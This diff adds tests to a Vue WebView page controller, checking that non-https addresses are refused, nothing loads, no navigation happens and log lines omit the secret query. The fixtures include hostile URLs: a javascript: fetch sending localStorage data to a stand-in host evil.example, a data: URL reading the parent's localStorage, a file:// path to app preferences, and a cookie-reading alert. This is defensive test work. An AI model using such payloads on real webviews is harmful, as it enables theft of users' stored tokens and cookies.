@@ -5,7 +5,9 @@ import { Settings } from '@/module_constant/settings'
 import { container } from '@/module_core/controller_container'
 import WebviewPage from './web_view_page.vue'
 import { isNavigationAllowed, WebViewPageController } from './web_view_page_controller'
-import { webPageUrl, WebPages } from '@/module_util/web_pages'
+import { openWebView, webPageUrl, WebPages } from '@/module_util/web_pages'
+import { navigator } from '@/module_router/navigator'
+import { logger } from '@/platform/logger'
 
 afterEach(() => {
   container.clearAll()
@@ -24,6 +26,65 @@ describe('WebViewPageController', () => {
     expect(isNavigationAllowed(address)).toBe(allowed)
     const c = new WebViewPageController('')
     expect(c.onNavigation(address)).toBe(allowed)
+  })
+
+  /** Every address whose scheme is not https, each with a secret in its query. */
+  const refused = [
+    'javascript:fetch("https://evil.example/?t="+localStorage.user)//?token=SECRET',
+    'JavaScript:alert(1)?token=SECRET',
+    ' javascript:alert(1)?token=SECRET',
+    'data:text/html,<script>parent.localStorage</script>?token=SECRET',
+    'blob:https://h5.velora.test/0b1c?token=SECRET',
+    'file:///data/user/0/prefs.xml?token=SECRET',
+    'http://h5.velora.test/#/pages/file/license?token=SECRET',
+    'h5.velora.test/#/pages/file/license?token=SECRET',
+  ]
+
+  it.each(refused)('refuses %j: nothing loads, no link goes there, and the log line holds no query', (address) => {
+    const warn = vi.spyOn(logger, 'warn').mockImplementation(() => undefined)
+    expect(isNavigationAllowed(address)).toBe(false)
+    const c = new WebViewPageController(address)
+    c.init()
+    expect(c.src).toBe('')
+    expect(c.progress.value).toBe(0)
+    expect(c.load(address)).toBe(false)
+    expect(c.src).toBe('')
+    expect(c.onNavigation(address)).toBe(false)
+    expect(warn).toHaveBeenCalled()
+    expect(JSON.stringify(warn.mock.calls)).not.toContain('SECRET')
+    c.dispose()
+  })
+
+  it('opens https links to other sites, queries and all', () => {
+    const address = 'https://www.example.com/page?from=app#top'
+    const c = new WebViewPageController(address)
+    c.init()
+    expect(c.src).toBe(address)
+    expect(c.onNavigation('https://other.example.org/a?b=1')).toBe(true)
+    c.dispose()
+  })
+
+  it('the blocked video site is logged without its query', () => {
+    const warn = vi.spyOn(logger, 'warn').mockImplementation(() => undefined)
+    const c = new WebViewPageController('')
+    expect(c.onNavigation(`${blocked}?token=SECRET`)).toBe(false)
+    expect(warn).toHaveBeenCalled()
+    expect(JSON.stringify(warn.mock.calls)).not.toContain('SECRET')
+  })
+
+  it.each(refused)('openWebView opens no page for %j', async (address) => {
+    const warn = vi.spyOn(logger, 'warn').mockImplementation(() => undefined)
+    const push = vi.spyOn(navigator, 'push').mockResolvedValue(undefined)
+    await openWebView(address, { title: '证照信息' })
+    expect(push).not.toHaveBeenCalled()
+    expect(JSON.stringify(warn.mock.calls)).not.toContain('SECRET')
+  })
+
+  it('openWebView opens the page for an https address', async () => {
+    const push = vi.spyOn(navigator, 'push').mockResolvedValue(undefined)
+    await openWebView('https://www.example.com/?a=1', { title: '证照信息' })
+    expect(push).toHaveBeenCalledTimes(1)
+    expect(push.mock.calls[0][2]).toMatchObject({ props: { url: 'https://www.example.com/?a=1' } })
   })
 
   it('an empty address loads nothing', () => {
@@ -75,6 +136,14 @@ describe('WebviewPage', () => {
     expect(bar.exists()).toBe(true)
     expect((bar.element as HTMLElement).style.height).toBe('3px')
     expect(w.findComponent({ name: 'van-progress' }).props('strokeWidth')).toBe('3px')
+    w.unmount()
+  })
+
+  it('a refused address shows the bar over an empty view', () => {
+    vi.spyOn(logger, 'warn').mockImplementation(() => undefined)
+    const w = mount(WebviewPage, { props: { url: 'javascript:alert(document.cookie)', appBar: { title: '证照信息' } } })
+    expect(w.find('.custom-app-bar__title').text()).toBe('证照信息')
+    expect(w.find('iframe').exists()).toBe(false)
     w.unmount()
   })
 
